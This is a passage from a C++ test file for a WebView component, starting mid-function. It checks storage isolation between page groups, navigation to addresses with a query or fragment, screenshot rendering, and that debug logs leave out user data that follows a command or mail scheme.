                "[localStorage.getItem(key) || '-', sessionStorage.getItem(key) || '-', stored, "
                "(document.cookie.match(new RegExp(key + '=(\\\\w+)')) || [0, '-'])[1]].join('|')")
            .value;
    };
    auto write = [&](WebView& view, const std::string& value) {
        std::string v = "'" + value + "'";
        view.runPageScript("localStorage.setItem(key, " + v + "); sessionStorage.setItem(key, " + v +
                           "); document.cookie = key + '=' + " + v +
                           " + '; path=/'; window.written = false;"
                           "idb(function (s) { s.put(" +
                           v + ", key).onsuccess = function () { window.written = true; }; });");
        EXPECT_TRUE(waitFor([&] { return view.runPageScript("window.written").value == "true"; }));
    };
    // The app loads the page (or gives it as its own text), or the page shown goes there itself.
    enum class By { App, AppText, Page };
    const std::string code = "<p>code page</p>";
    auto showIn = [&](WebView& view, const std::string& url, By by) {
        if (by == By::App)
            view.loadRequest(URLRequest::withString(url));
        else if (by == By::AppText)
            view.loadAppHTMLString(url);
        else
            view.runPageScript("location.href = '" + url + "'");
        std::string shown = by == By::AppText ? "about:blank" : url;
        ASSERT_TRUE(waitFor([&] { return view.currentUrl() == shown && !view.isLoading(); }));
        settle();
    };

    WebView other(Rect(0, 0, 320, 480));
    struct Step {
        WebView* view;
        std::string url;
        By by;
        std::string sees;    // local|session|indexeddb|cookie
        std::string writes;  // nothing when empty
    };
    const Step steps[] = {
        {web.get(), app, By::App, "-|-|-|-", "app"},
        {web.get(), appOther, By::Page, "app|app|app|app", ""},
        {web.get(), download, By::Page, "-|-|-|-", "download"},
        {web.get(), downloadOther, By::App, "download|download|download|download", ""},
        // A page of another group starts a new session: the one it left stays behind.
        {web.get(), app, By::Page, "app|-|app|app", ""},
        {web.get(), chapterA, By::App, "-|-|-|-", "bookA"},
        {web.get(), chapterB, By::Page, "-|-|-|-", "bookB"},
        {web.get(), code, By::AppText, "-|-|-|-", "code"},
        {&other, chapterA, By::App, "bookA|-|bookA|bookA", ""},
        {&other, code, By::AppText, "code|-|code|code", ""},
        {&other, app, By::App, "app|-|app|app", ""},
    };
    for (const Step& step : steps) {
        SCOPED_TRACE(step.url);
        showIn(*step.view, step.url, step.by);
        std::string values = seen(*step.view);
        EXPECT_EQ(values, step.sees);
        if (!step.writes.empty()) write(*step.view, step.writes);
    }
    // A page of another group still talks to the app (the view's page script runs there too).
    web->runPageScript("console.log('heard')");
    settle();
    EXPECT_EQ(events("console"), Log{"WebView: heard"});
}

// An address with a query or a fragment names its file: a link to a part of
// another page of the app loads that page.
TEST_F(LiveWeb, AQueryOrAFragmentLeavesTheFileTheAddressNames) {
    writeFile(scratch.bundle() / "www/data.txt", "pages");
    std::string first = writePage("www/index.html",
                                  "<a id='part' href='index2.html#part'>part</a>"
                                  "<a id='query' href='index2.html?from=index'>query</a>");
    std::string second = writePage("www/index2.html", "<p id='part'>second</p>");
    for (const char* link : {"part", "query"}) {
        SCOPED_TRACE(link);
        show(first);
        EXPECT_TRUE(web->clickElement(std::string("#") + link));
        ASSERT_TRUE(waitFor([&] { return web->currentUrl().rfind(second, 0) == 0 && !web->isLoading(); }));
        settle();
        EXPECT_EQ(web->runPageScript("document.getElementById('part').textContent").value, "second");
    }
    EXPECT_EQ(web->runPageScript("var x = new XMLHttpRequest(); x.open('GET', 'data.txt?v=2#top', false); x.send(); "
                                 "x.responseText")
                  .value,
              "pages");
}

TEST_F(LiveWeb, APictureOfTheScreenShowsThePageAsTheEngineDrawsIt) {
    // Left half red, right half blue: the placeholder of the recording engine is neither.
    show(writePage("www/halves.html",
                   "<body style='margin:0'><div style='position:fixed;left:0;top:0;width:50%;height:100%;"
                   "background:#ff0000'></div><div style='position:fixed;right:0;top:0;width:50%;height:100%;"
                   "background:#0000ff'></div></body>"));
    auto window = std::make_shared<Window>(Rect(0, 0, 320, 480));
    window->addSubview(web);
    Image::Pixels p = drawWindowPicture(*window, 1);
    ASSERT_EQ(p.width, 320);
    auto pixel = [&](int x, int y) {
        const unsigned char* c = &p.rgba[(static_cast<std::size_t>(y) * p.width + x) * 4];
        return std::to_string(c[0]) + "," + std::to_string(c[1]) + "," + std::to_string(c[2]);
    };
    EXPECT_EQ(pixel(40, 240), "255,0,0");
    EXPECT_EQ(pixel(280, 240), "0,0,255");
}

// The debug log names a command or mail address the page goes to by its
// scheme alone: what follows may be the user's data (a card, an address).
// Refused, the navigation is logged; allowed, the engine's failure to load it too.
TEST_F(LiveWeb, TheDebugLogKeepsWhatFollowsACommandsSchemeOut) {
    LogCapture capture;
    show(writePage("www/index.html", "<p>home</p>"));
    for (bool allow : {false, true}) {
        SCOPED_TRACE(allow ? "allowed" : "refused");
        platform::Log::clearCaptured();
        delegate->decide = [allow](const URLRequest&) { return allow; };
        for (std::string address : {"callstripe:4242424242424242", "mailto:someone@example.org"}) {
            EXPECT_FALSE(web->runPageScript("location.href = '" + address + "';").error);
            settle();
        }
        const auto lines = platform::Log::captured();
        for (std::string scheme : {"callstripe:...", "mailto:..."})
            EXPECT_TRUE(std::any_of(lines.begin(), lines.end(),
                                    [&](const std::string& l) { return l.find(scheme) != std::string::npos; }))
                << scheme;
        for (const auto& line : lines) {
            // The view's own line of a failed load is not the engine's.
            if (allow && !line.starts_with("live web engine: ")) continue;
            EXPECT_EQ(line.find("4242"), std::string::npos) << line;
            EXPECT_EQ(line.find("someone"), std::string::npos) << line;
        }
    }
}

}  // namespace
}  // namespace tovimar::test
